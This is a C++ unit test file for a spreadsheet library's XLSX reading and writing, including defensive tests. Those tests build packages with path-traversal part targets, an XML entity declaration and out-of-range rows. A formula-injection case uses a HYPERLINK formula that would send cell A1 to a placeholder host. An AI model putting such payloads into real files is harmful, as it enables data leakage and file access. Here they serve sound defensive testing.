#include "platform/office/SpreadsheetText.h"
#include "platform/office/office.h"
#include "platform/vb/Date.h"
#include "platform/vb/Error.h"
#include "platform/vb/Variant.h"
#include "support/RaisedNumber.h"

#include <QFile>
#include <QTemporaryDir>
#include <QXmlStreamReader>

#include <gtest/gtest.h>
#include <sys/wait.h>
#include <unistd.h>
#include <zip.h>

#include <cstdio>
#include <cstring>
#include <functional>

using namespace palvo;
using namespace palvo::office;

namespace {

// A zip package of these parts, each a text: the workbooks written by hand.
void writePackage(const QString& path, std::initializer_list<std::pair<const char*, const char*>> parts)
{
    int error = 0;
    zip_t* z = zip_open(QFile::encodeName(path).constData(), ZIP_CREATE | ZIP_TRUNCATE, &error);
    ASSERT_NE(z, nullptr);
    for (const auto& [name, xml] : parts) {
        zip_source_t* src = zip_source_buffer(z, xml, strlen(xml), 0);
        ASSERT_GE(zip_file_add(z, name, src, ZIP_FL_OVERWRITE), 0);
    }
    ASSERT_EQ(zip_close(z), 0);
}

// One part of a written package, empty when it is missing.
QByteArray packagePart(const QString& path, const char* name)
{
    int error = 0;
    zip_t* z = zip_open(QFile::encodeName(path).constData(), ZIP_RDONLY, &error);
    if (!z)
        return {};
    QByteArray xml;
    if (zip_file_t* f = zip_fopen(z, name, 0)) {
        char buffer[4096];
        for (zip_int64_t n; (n = zip_fread(f, buffer, sizeof buffer)) > 0;)
            xml.append(buffer, qsizetype(n));
        zip_fclose(f);
    }
    zip_close(z);
    return xml;
}

// A workbook written by hand, in the shapes other programs write: inline
// strings, cells without references, prefixed names, escapes, booleans,
// error values, a custom date format, the 1904 date system, a second sheet
// shown on opening.
void writeForeignWorkbook(const QString& path)
{
    writePackage(path, {
        {"[Content_Types].xml", "<?xml version=\"1.0\"?><Types/>"},
        {"xl/workbook.xml", "<?xml version=\"1.0\"?>"
            "<x:workbook xmlns:x=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\" "
            "xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\">"
            "<x:workbookPr date1904=\"1\"/>"
            "<x:bookViews><x:workbookView activeTab=\"1\"/></x:bookViews>"
            "<x:sheets><x:sheet name=\"First\" sheetId=\"1\" r:id=\"rId1\"/>"
            "<x:sheet name=\"Accounts\" sheetId=\"2\" r:id=\"rId2\"/></x:sheets></x:workbook>"},
        {"xl/_rels/workbook.xml.rels", "<?xml version=\"1.0\"?><Relationships>"
            "<Relationship Id=\"rId1\" Target=\"worksheets/one.xml\"/>"
            "<Relationship Id=\"rId2\" Target=\"/xl/worksheets/two.xml\"/></Relationships>"},
        {"xl/styles.xml", "<?xml version=\"1.0\"?><styleSheet><numFmts><numFmt numFmtId=\"170\" formatCode=\"[$-409]d\\-mmm\\-yy\"/>"
            "<numFmt numFmtId=\"171\" formatCode=\"&quot;Rs.&quot;\\ #,##0.00\"/></numFmts>"
            "<cellXfs><xf numFmtId=\"0\"/><xf numFmtId=\"170\"/><xf numFmtId=\"171\"/></cellXfs></styleSheet>"},
        {"xl/worksheets/one.xml", "<?xml version=\"1.0\"?><worksheet><sheetData/></worksheet>"},
        {"xl/worksheets/two.xml", "<?xml version=\"1.0\"?><x:worksheet xmlns:x=\"main\"><x:sheetData>"
            "<x:row r=\"2\"><x:c t=\"inlineStr\"><x:is><x:t>Cash_x000D_Book</x:t></x:is></x:c>"
            "<x:c s=\"2\"><x:v>1500.5</x:v></x:c><x:c s=\"1\"><x:v>0</x:v></x:c>"
            "<x:c t=\"b\"><x:v>1</x:v></x:c><x:c t=\"e\"><x:v>#DIV/0!</x:v></x:c>"
            "<x:c t=\"inlineStr\"><x:is><x:t xml:space=\"preserve\">  </x:t></x:is></x:c></x:row>"
            "<x:row><x:c r=\"AA3\" t=\"str\"><x:f>A1</x:f><x:v>formula text</x:v></x:c></x:row>"
            "</x:sheetData></x:worksheet>"},
    });
}

// A one-sheet workbook with these relationships and this sheet part.
void writeWorkbook(const QString& path, const char* relationships, const char* sheet)
{
    writePackage(path, {{"xl/workbook.xml", "<workbook><sheets><sheet name=\"S\" r:id=\"rId1\"/></sheets></workbook>"},
                        {"xl/_rels/workbook.xml.rels", relationships},
                        {"xl/worksheets/s.xml", sheet}});
}

} // namespace

// Hostile packages are refused as workbooks, not read out of bounds.
TEST(Xlsx, RefusesPartsOutsideThePackageAndRowsOutOfRange)
{
    const char* plainRels = "<Relationships><Relationship Id=\"rId1\" Target=\"worksheets/s.xml\"/></Relationships>";
    const char* plainSheet = "<worksheet><sheetData><row r=\"3\"><c><v>7</v></c></row><row><c><v>8</v></c></row>"
                             "<row r=\"1048576\"><c><v>9</v></c></row></sheetData></worksheet>";
    const struct {
        const char* rels;
        const char* sheet;
    } refused[] = {
        {"<Relationships><Relationship Id=\"rId1\" Target=\"../../x.xml\"/></Relationships>", plainSheet},
        {"<Relationships><Relationship Id=\"rId1\" Target=\"/../x.xml\"/></Relationships>", plainSheet},
        {plainRels, "<worksheet><sheetData><row r=\"2147483647\"/><row/></sheetData></worksheet>"},
        {plainRels, "<worksheet><sheetData><row r=\"1048576\"/><row><c><v>1</v></c></row></sheetData></worksheet>"},
        {plainRels, "<worksheet><sheetData><row r=\"99999999999999999999\"/></sheetData></worksheet>"},
        {plainRels, "<worksheet><sheetData><row r=\"-1\"/></sheetData></worksheet>"},
        // A damaged sheet, and one that declares entities to expand.
        {plainRels, "<worksheet><sheetData><row><c><v>1</v></c></row><row>"},
        {plainRels, "<!DOCTYPE worksheet [<!ENTITY a \"aaaaaaaa\">]><worksheet><sheetData><row><c t=\"str\"><v>&a;</v></c>"
                    "</row></sheetData></worksheet>"},
    };
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("hostile.xlsx"));
    for (const auto& c : refused) {
        writeWorkbook(path, c.rels, c.sheet);
        EXPECT_EQ(RaisedNumber([&] { ReadWorkbook(path); }), NotAWorkbook) << c.rels << c.sheet;
    }

    // The same shapes within bounds read as before; an external link is no part.
    writeWorkbook(path,
                  "<Relationships><Relationship Id=\"rId1\" Target=\"./worksheets/../worksheets/s.xml\"/>"
                  "<Relationship Id=\"rId9\" TargetMode=\"External\" Target=\"../../../elsewhere.xlsx\"/>"
                  "</Relationships>",
                  plainSheet);
    const Workbook book = ReadWorkbook(path);
    EXPECT_EQ(book.sheets[0].cell(3, 1), QVariant(7.0));
    EXPECT_EQ(book.sheets[0].cell(4, 1), QVariant(8.0));
    EXPECT_EQ(book.sheets[0].cell(1048576, 1), QVariant(9.0));
}

TEST(Xlsx, WrittenCellsReadBackWithTheirKinds)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("book.xlsx"));
    XlsxWriter w;
    const int s1 = w.addSheet(QStringLiteral("List"));
    const int s2 = w.addSheet(QStringLiteral("Other"));
    const CellStyle bold{true, {}};
    w.setText(s1, 1, 1, QStringLiteral("LIST OF BOOKS"), bold);
    w.setText(s1, 3, 1, QStringLiteral("Name"), bold);
    w.setText(s1, 4, 1, QStringLiteral("Ünïcode & <xml>"));
    w.setNumber(s1, 4, 2, 1234.5, CellStyle{true, QStringLiteral("0.00")});
    w.setDate(s1, 4, 3, vb::MakeDate(2024, 4, 5));
    w.setValue(s1, 5, 1, QVariant(-7));
    w.setValue(s1, 5, 2, vb::Null(), bold);   // style only: reads as empty
    w.setText(s2, 2, 28, QStringLiteral("AB2"));
    w.fitColumns(s1);
    w.setActiveSheet(s2);
    w.save(path);

    const Workbook book = ReadWorkbook(path);
    ASSERT_EQ(book.sheets.size(), 2);
    EXPECT_EQ(book.sheets[0].name, QStringLiteral("List"));
    EXPECT_EQ(book.activeSheet, 1);
    EXPECT_EQ(book.ActiveSheet().cell(2, 28), QVariant(QStringLiteral("AB2")));
    const Sheet& s = book.sheets[0];
    EXPECT_EQ(s.cell(1, 1), QVariant(QStringLiteral("LIST OF BOOKS")));
    EXPECT_FALSE(s.cell(2, 1).isValid());
    EXPECT_EQ(s.cell(4, 1), QVariant(QStringLiteral("Ünïcode & <xml>")));
    EXPECT_EQ(s.cell(4, 2).metaType().id(), QMetaType::Double);
    EXPECT_DOUBLE_EQ(s.cell(4, 2).toDouble(), 1234.5);
    EXPECT_EQ(s.cell(4, 3).toDateTime(), vb::MakeDate(2024, 4, 5));
    EXPECT_DOUBLE_EQ(s.cell(5, 1).toDouble(), -7);
    EXPECT_FALSE(s.cell(5, 2).isValid());
    EXPECT_EQ(s.lastRow(), 5);
    EXPECT_EQ(s.lastColumn(), 3);
}

TEST(Xlsx, ReadsWorkbooksOfOtherPrograms)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("foreign.xlsx"));
    writeForeignWorkbook(path);
    const Workbook book = ReadXlsx(path);
    ASSERT_EQ(book.sheets.size(), 2);
    EXPECT_EQ(book.activeSheet, 1);
    const Sheet& s = book.ActiveSheet();
    EXPECT_EQ(s.name, QStringLiteral("Accounts"));
    EXPECT_EQ(s.cell(2, 1), QVariant(QStringLiteral("Cash\rBook")));
    EXPECT_DOUBLE_EQ(s.cell(2, 2).toDouble(), 1500.5);             // a currency format is no date
    EXPECT_EQ(s.cell(2, 3).toDateTime(), vb::MakeDate(1904, 1, 1));  // day 0 of the 1904 system
    EXPECT_EQ(s.cell(2, 4), QVariant(true));
    ASSERT_TRUE(IsCellError(s.cell(2, 5)));
    EXPECT_EQ(s.cell(2, 5).value<CellError>().code, QStringLiteral("#DIV/0!"));
    EXPECT_EQ(s.cell(2, 6), QVariant(QStringLiteral("  ")));
    EXPECT_EQ(s.cell(3, 27), QVariant(QStringLiteral("formula text")));
}

TEST(Xlsx, RefusesWhatIsNoWorkbook)
{
    QTemporaryDir dir;
    EXPECT_EQ(RaisedNumber([&] { ReadWorkbook(dir.filePath(QStringLiteral("missing.xlsx"))); }), vb::err::FileNotFound);
    QFile text(dir.filePath(QStringLiteral("notes.xlsx")));
    ASSERT_TRUE(text.open(QIODevice::WriteOnly));
    text.write("just some text");
    text.close();
    EXPECT_EQ(RaisedNumber([&] { ReadWorkbook(text.fileName()); }), NotAWorkbook);
    EXPECT_EQ(RaisedNumber([&] { ReadXlsx(text.fileName()); }), NotAWorkbook);
    EXPECT_EQ(RaisedNumber([&] { ReadXls(text.fileName()); }), NotAWorkbook);
    // A folder that does not exist cannot take the file.
    XlsxWriter w;
    w.addSheet();
    EXPECT_EQ(RaisedNumber([&] { w.save(dir.filePath(QStringLiteral("no/such/folder/book.xlsx"))); }),
              vb::err::PathNotFound);
}

TEST(Xlsx, ColumnNames)
{
    EXPECT_EQ(ColumnNumber(QStringLiteral("A")), 1);
    EXPECT_EQ(ColumnNumber(QStringLiteral("z")), 26);
    EXPECT_EQ(ColumnNumber(QStringLiteral("AA")), 27);
    EXPECT_EQ(ColumnNumber(QStringLiteral("XFD")), 16384);
    EXPECT_EQ(ColumnNumber(QStringLiteral("A1")), 0);
    EXPECT_EQ(ColumnNumber(QString()), 0);
}

// Texts a spreadsheet would take for a formula are kept as text; numbers,
// negative amounts included, stay numbers.
TEST(SpreadsheetText, ATextThatWouldStartAFormulaKeepsALeadingApostrophe)
{
    const struct {
        const char* text;
        const char* written;
    } cases[] = {
        {"=HYPERLINK(\"http://example.invalid/?\"&A1,\"Open\")", "'=HYPERLINK(\"http://example.invalid/?\"&A1,\"Open\")"},
        {"+91 98470 12345", "'+91 98470 12345"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tcmd", "'\tcmd"},
        {"\rcmd", "'\rcmd"},
        {"-inf", "'-inf"},
        {"-500", "-500"},
        {"-1,200.50", "-1,200.50"},
        {"+12.5", "+12.5"},
        {"St. Mary's = home", "St. Mary's = home"},
        {"", ""},
    };
    for (const auto& c : cases)
        EXPECT_EQ(SpreadsheetText(QString::fromLatin1(c.text)), QString::fromLatin1(c.written)) << c.text;
}

TEST(Xlsx, AFormulaLikeTextIsWrittenAsAStringCell)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("book.xlsx"));
    const QString formula = QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A1,\"Open\")");
    XlsxWriter w;
    const int s = w.addSheet(QStringLiteral("List"));
    w.setText(s, 1, 1, formula);
    w.setValue(s, 2, 1, QVariant(QStringLiteral("+1+1")));
    w.save(path);

    const QByteArray xml = packagePart(path, "xl/worksheets/sheet1.xml");
    EXPECT_FALSE(xml.contains("<f>")) << xml.constData();
    const Workbook book = ReadWorkbook(path);
    EXPECT_EQ(book.sheets[0].cell(1, 1), QVariant(formula));
    EXPECT_EQ(book.sheets[0].cell(2, 1), QVariant(QStringLiteral("+1+1")));
}

TEST(Xlsx, EveryTextReadsBackAsWrittenOrAsNearAsAWorkbookHolds)
{
    const QChar nul(u'\0');
    const QString lone = QString(QChar(char16_t(0xD83D)));
    const QString fffd = QString(QChar::ReplacementCharacter);
    const struct {
        QString text;
        QString readBack;
    } cases[] = {
        {QStringLiteral("Cash") + nul + QStringLiteral(" Book"), QStringLiteral("Cash") + fffd + QStringLiteral(" Book")},
        {QStringLiteral("a") + QChar(char16_t(0xFFFE)) + QChar(char16_t(0xFFFF)) + QStringLiteral("b"),
         QStringLiteral("a") + fffd + fffd + QStringLiteral("b")},
        {QStringLiteral("x") + lone + QStringLiteral("y"), QStringLiteral("x") + fffd + QStringLiteral("y")},
        {QStringLiteral("_x0041_ and _x005f_"), QStringLiteral("_x0041_ and _x005f_")},
        {QStringLiteral("__x0041__x12_ _X0041_ _xZZZZ_"), QStringLiteral("__x0041__x12_ _X0041_ _xZZZZ_")},
        {QStringLiteral("bell\x07 line\r\nnext\ttab"), QStringLiteral("bell\x07 line\r\nnext\ttab")},
        // The control character after it is written as an escape of its own.
        {QStringLiteral("_x0041") + QChar(1) + QStringLiteral(" _x0042\x1F_"),
         QStringLiteral("_x0041") + QChar(1) + QStringLiteral(" _x0042\x1F_")},
        {QString::fromUtf8("\xF0\x9F\x98\x80 \xEF\xB7\x90"), QString::fromUtf8("\xF0\x9F\x98\x80 \xEF\xB7\x90")},
    };
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("book.xlsx"));
    XlsxWriter w;
    const int s = w.addSheet(QStringLiteral("List") + nul);
    int row = 0;
    for (const auto& c : cases)
        w.setText(s, ++row, 1, c.text);
    w.save(path);

    // Spreadsheet programs refuse a part that is not well-formed XML.
    for (const char* part : {"xl/sharedStrings.xml", "xl/workbook.xml"}) {
        QXmlStreamReader xml(packagePart(path, part));
        while (!xml.atEnd())
            xml.readNext();
        EXPECT_FALSE(xml.hasError()) << part << ": " << xml.errorString().toStdString();
    }
    const Workbook book = ReadWorkbook(path);
    ASSERT_EQ(book.sheets.size(), 1);
    EXPECT_EQ(book.sheets[0].name, QStringLiteral("List") + fffd);
    row = 0;
    for (const auto& c : cases)
        EXPECT_EQ(book.sheets[0].cell(++row, 1).toString(), c.readBack) << row;
}

namespace {

// A part made as it is written to disk: `next` appends the next piece of the
// part to its buffer and returns false when there is no more.
struct GeneratedPart {
    std::function<bool(QByteArray&)> next;
    QByteArray pending;
    qsizetype offset = 0;
    bool done = false;
};

zip_int64_t generatedPart(void* data, void* out, zip_uint64_t length, zip_source_cmd_t cmd)
{
    auto* g = static_cast<GeneratedPart*>(data);
    switch (cmd) {
    case ZIP_SOURCE_OPEN:
    case ZIP_SOURCE_CLOSE:
        return 0;
    case ZIP_SOURCE_READ: {
        while (g->offset == g->pending.size() && !g->done) {
            g->pending.clear();
            g->offset = 0;
            g->done = !g->next(g->pending);
        }
        const zip_uint64_t n = std::min<zip_uint64_t>(length, zip_uint64_t(g->pending.size() - g->offset));
        std::memcpy(out, g->pending.constData() + g->offset, n);
        g->offset += qsizetype(n);
        return zip_int64_t(n);
    }
    case ZIP_SOURCE_STAT:
        zip_stat_init(static_cast<zip_stat_t*>(out));
        return sizeof(zip_stat_t);
    case ZIP_SOURCE_ERROR:
        return 2 * sizeof(int);
    case ZIP_SOURCE_FREE:
        delete g;
        return 0;
    case ZIP_SOURCE_SUPPORTS:
        return zip_source_make_command_bitmap(ZIP_SOURCE_OPEN, ZIP_SOURCE_READ, ZIP_SOURCE_CLOSE, ZIP_SOURCE_STAT,
                                              ZIP_SOURCE_ERROR, ZIP_SOURCE_FREE, -1);
    default:
        return -1;
    }
}

void addGeneratedPart(zip_t* z, const char* name, std::function<bool(QByteArray&)> next)
{
    zip_source_t* src = zip_source_function(z, generatedPart, new GeneratedPart{std::move(next), {}, 0, false});
    ASSERT_NE(src, nullptr);
    const zip_int64_t index = zip_file_add(z, name, src, ZIP_FL_OVERWRITE);
    ASSERT_GE(index, 0);
    zip_set_file_compression(z, zip_uint64_t(index), ZIP_CM_DEFLATE, 1);
}

// A sent workbook of `rows` accounts below a heading, made a block of rows at
// a time: each a name of its own (a shared string), a group, an amount. Both
// the sheet and the strings end damaged after the last row, as a reader that
// went on to the end would find.
void writeLongWorkbook(const QString& path, int rows)
{
    int error = 0;
    zip_t* z = zip_open(QFile::encodeName(path).constData(), ZIP_CREATE | ZIP_TRUNCATE, &error);
    ASSERT_NE(z, nullptr);
    for (const auto& [name, xml] : std::initializer_list<std::pair<const char*, const char*>>{
             {"xl/workbook.xml", "<workbook><sheets><sheet name=\"Accounts\" r:id=\"rId1\"/></sheets></workbook>"},
             {"xl/_rels/workbook.xml.rels",
              "<Relationships><Relationship Id=\"rId1\" Target=\"worksheets/sheet1.xml\"/></Relationships>"}}) {
        zip_source_t* src = zip_source_buffer(z, xml, strlen(xml), 0);
        ASSERT_GE(zip_file_add(z, name, src, ZIP_FL_OVERWRITE), 0);
    }
    // String 0 is the heading, 1 the group, 2 + n the name on row n + 2.
    int sheetRow = 0;
    addGeneratedPart(z, "xl/worksheets/sheet1.xml", [rows, sheetRow](QByteArray& out) mutable {
        if (sheetRow > rows + 1)
            return false;
        if (sheetRow == 0) {
            out += "<x:worksheet xmlns:x=\"main\"><x:sheetData><x:row r=\"1\"><x:c r=\"A1\" t=\"s\"><x:v>0</x:v></x:c></x:row>";
            sheetRow = 2;
        }
        for (int n = 0; n < 4096 && sheetRow <= rows + 1; ++n, ++sheetRow) {
            const QByteArray r = QByteArray::number(sheetRow);
            out.append("<x:row r=\"").append(r).append("\"><x:c t=\"s\"><x:v>").append(r);
            out.append("</x:v></x:c><x:c t=\"s\"><x:v>1</x:v></x:c><x:c><x:v>").append(r).append(".5</x:v></x:c></x:row>");
        }
        if (sheetRow > rows + 1)
            out += "</x:sheetData><x:row";
        return true;
    });
    int item = 0;
    addGeneratedPart(z, "xl/sharedStrings.xml", [rows, item](QByteArray& out) mutable {
        if (item > rows + 1)
            return false;
        if (item == 0) {
            out += "<sst><si><t>Name</t></si><si><t>Parish Members</t></si>";
            item = 2;
        }
        for (int n = 0; n < 4096 && item <= rows + 1; ++n, ++item)
            out.append("<si><t>Member ").append(QByteArray::number(item)).append("</t></si>");
        if (item > rows + 1)
            out += "<si><t>";
        return true;
    });
    ASSERT_EQ(zip_close(z), 0) << zip_strerror(z);
}

long statusKiB(const char* field)
{
    FILE* f = std::fopen("/proc/self/status", "r");
    if (!f)
        return -1;
    char line[256];
    long value = -1;
    const size_t n = strlen(field);
    while (std::fgets(line, sizeof line, f))
        if (strncmp(line, field, n) == 0 && line[n] == ':')
            value = std::strtol(line + n + 1, nullptr, 10);
    std::fclose(f);
    return value;
}

} // namespace

// The shown sheet read for its first rows only: a million rows sent, a few
// asked for, and the memory taken stays far below the file's size; the rows
// past those asked (with the damaged end) are never read.
TEST(Xlsx, TheFirstRowsOfAMillionAreReadInBoundedMemory)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("sent.xlsx"));
    writeLongWorkbook(path, 1000000);

    struct Report {
        long grownKiB = -1;
        int error = 0;
        bool cells = false;
    };
    int fds[2];
    ASSERT_EQ(pipe(fds), 0);
    const pid_t pid = fork();
    ASSERT_GE(pid, 0);
    if (pid == 0) {
        close(fds[0]);
        alarm(60);
        Report r;
        // A forked child's peak starts at what it holds now.
        const long before = statusKiB("VmHWM");
        try {
            const Sheet s = ReadActiveSheet(path, 3, 27);
            r.cells = s.name == QStringLiteral("Accounts") && s.cell(1, 1) == QVariant(QStringLiteral("Name"))
                      && s.cell(3, 1) == QVariant(QStringLiteral("Member 3")) && s.cell(3, 2) == QVariant(QStringLiteral("Parish Members"))
                      && s.cell(2, 3) == QVariant(2.5) && s.lastRow() == 3 && s.lastColumn() == 3;
        } catch (const vb::Error& e) {
            r.error = int(e.Number());
        }
        r.grownKiB = statusKiB("VmHWM") - before;
        (void)!write(fds[1], &r, sizeof r);
        _exit(0);
    }
    close(fds[1]);
    Report r;
    const bool reported = read(fds[0], &r, sizeof r) == ssize_t(sizeof r);
    close(fds[0]);
    int status = 0;
    waitpid(pid, &status, 0);
    ASSERT_TRUE(reported);
    EXPECT_EQ(r.error, 0);
    EXPECT_TRUE(r.cells);
    EXPECT_GE(r.grownKiB, 0);
    EXPECT_LE(r.grownKiB, 64 * 1024);
}
